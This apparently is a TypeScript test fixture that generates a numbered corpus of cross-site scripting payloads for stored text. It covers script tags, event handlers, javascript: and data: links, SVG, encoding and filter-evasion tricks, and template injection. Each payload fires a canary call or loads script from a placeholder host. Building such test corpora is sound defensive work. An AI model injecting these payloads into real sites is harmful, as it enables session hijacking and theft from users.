// Script payloads for stored texts. Each one, if it ever runs, calls `qvRan(n)` with its own
// number, or reaches for another origin (xss.invalid), so a page that lets one through names it.

const EVIL = 'https://xss.invalid'

/** Payload bodies by number; `R` is the call that reports a run. */
const forms: Array<(R: string, n: number) => string> = [
  // tags
  (R) => `<script>${R}</script>`,
  (R) => `<SCRIPT>${R}</SCRIPT>`,
  (_, n) => `<script src="${EVIL}/${n}.js"></script>`,
  (R) => `<script\x20type="text/javascript">${R}</script>`,
  (R) => `<scr<script>ipt>${R}</scr</script>ipt>`,
  (R) => `"><script>${R}</script>`,
  (R) => `'><script>${R}</script>`,
  (R) => `</textarea><script>${R}</script>`,
  (R) => `</title><script>${R}</script>`,
  (R) => `<noscript><p title="</noscript><img src=x onerror=${R}>">`,
  (R) => `<style>*{}</style><img src=x onerror=${R}>`,
  (R) => `<iframe srcdoc="<script>parent.${R}</script>"></iframe>`,
  (_, n) => `<iframe src="${EVIL}/${n}"></iframe>`,
  (R) => `<iframe src="javascript:parent.${R}"></iframe>`,
  (_, n) => `<object data="${EVIL}/${n}.swf"></object>`,
  (_, n) => `<embed src="${EVIL}/${n}.swf">`,
  (_, n) => `<link rel="stylesheet" href="${EVIL}/${n}.css">`,
  (_, n) => `<meta http-equiv="refresh" content="0;url=${EVIL}/${n}">`,
  (_, n) => `<base href="${EVIL}/${n}/">`,
  (R) => `<template><img src=x onerror=${R}></template><img src=x onerror=${R}>`,
  // attributes
  (R) => `<img src=x onerror=${R}>`,
  (R) => `<IMG SRC=x ONERROR=${R}>`,
  (R) => `<img src=x onerror="${R}">`,
  (R) => `<img src="x" onerror='${R}'>`,
  (R) => `<img/src=x/onerror=${R}>`,
  (R) => `<svg onload=${R}>`,
  (R) => `<body onload=${R}>`,
  (R) => `<div onmouseover=${R} style="position:fixed;inset:0">x</div>`,
  (R) => `<input autofocus onfocus=${R}>`,
  (R) => `<details open ontoggle=${R}>`,
  (R) => `<video><source onerror=${R}></video>`,
  (R) => `<audio src=x onerror=${R}>`,
  (R) => `<marquee onstart=${R}>x</marquee>`,
  (R) => `<select autofocus onfocus=${R}>`,
  (R) => `<p style="background:url(javascript:${R})">x</p>`,
  (_, n) => `<p style="background:url(${EVIL}/${n}.png)">x</p>`,
  (_, n) => `<img src="${EVIL}/${n}.png">`,
  (_, n) => `<img srcset="${EVIL}/${n}.png 1x">`,
  // javascript: and data: links
  (R) => `<a href="javascript:${R}">点我</a>`,
  (R) => `<a href="JaVaScRiPt:${R}">点我</a>`,
  (R) => `<a href="&#106;avascript:${R}">点我</a>`,
  (R) => `<a href="java\tscript:${R}">点我</a>`,
  (R) => `<a href=" javascript:${R}">点我</a>`,
  (R) => `<a href="data:text/html,<script>${R}</script>">点我</a>`,
  (R) => `<a href="data:text/html;base64,${Buffer.from(`<script>${R}</script>`).toString('base64')}">点我</a>`,
  (R) => `<form action="javascript:${R}"><button>提交</button></form>`,
  (R) => `<math><a xlink:href="javascript:${R}">x</a></math>`,
  (R) => `javascript:${R}`,
  // SVG
  (R) => `<svg><script>${R}</script></svg>`,
  (R) => `<svg><animate onbegin=${R} attributeName=x dur=1s>`,
  (R) => `<svg><a xlink:href="javascript:${R}"><text x=20 y=20>x</text></a></svg>`,
  (R) => `<svg><foreignObject><img src=x onerror=${R}></foreignObject></svg>`,
  (R) => `<svg><use href="data:image/svg+xml,<svg id='x' xmlns='http://www.w3.org/2000/svg'><image href='x' onerror='${R}'/></svg>#x"/></svg>`,
  (R) => `<img src="data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg' onload='${R}'/>">`,
  // encodings
  (R) => `&lt;img src=x onerror=${R}&gt;`,
  (R) => `&#60;img src=x onerror=${R}&#62;`,
  (R) => `\\u003cimg src=x onerror=${R}\\u003e`,
  (R) => `%3Cimg%20src%3Dx%20onerror%3D${R}%3E`,
  (R) => `<img src=x onerror=&#x${R.charCodeAt(0).toString(16)};${R.slice(1)}>`,
  (R) => `＜img src=x onerror=${R}＞`,
  // the server refuses NUL in any text; other invisible characters go in
  (R) => `<img\u200bsrc=x onerror=${R}\u2028>`,
  (R) => `<!--<img src="--><img src=x onerror=${R}//">`,
  (R) => `<![CDATA[<img src=x onerror=${R}>]]>`,
  // template braces
  (R) => `{{ ${R} }}`,
  (R) => `{{constructor.constructor('${R}')()}}`,
  (R) => `{{ $el.ownerDocument.defaultView.${R} }}`,
  (R) => `<div v-html="'<img src=x onerror=${R}>'"></div>`,
  (R) => `<div v-on:click="${R}">x</div><div @click="${R}">x</div>`,
  (R) => `\${${R}}`,
  (R) => `{{'a'.constructor.prototype.charAt=[].join;$eval('x=1} } };${R}//');}}`,
]

export interface Payload {
  n: number
  text: string
}

/** The corpus: one payload per form, numbered from 1. */
export const payloads: Payload[] = forms.map((form, i) => ({ n: i + 1, text: form(`qvRan(${i + 1})`, i + 1) }))

/** Groups of payloads whose texts joined by `sep` fit in `max` characters (longer ones alone, cut). */
export function batches(max: number, sep = ' '): string[] {
  const out: string[] = []
  let cur = ''
  for (const { text } of payloads) {
    const t = text.slice(0, max)
    if (cur && cur.length + sep.length + t.length > max) {
      out.push(cur)
      cur = t
    } else cur = cur ? `${cur}${sep}${t}` : t
  }
  if (cur) out.push(cur)
  return out
}
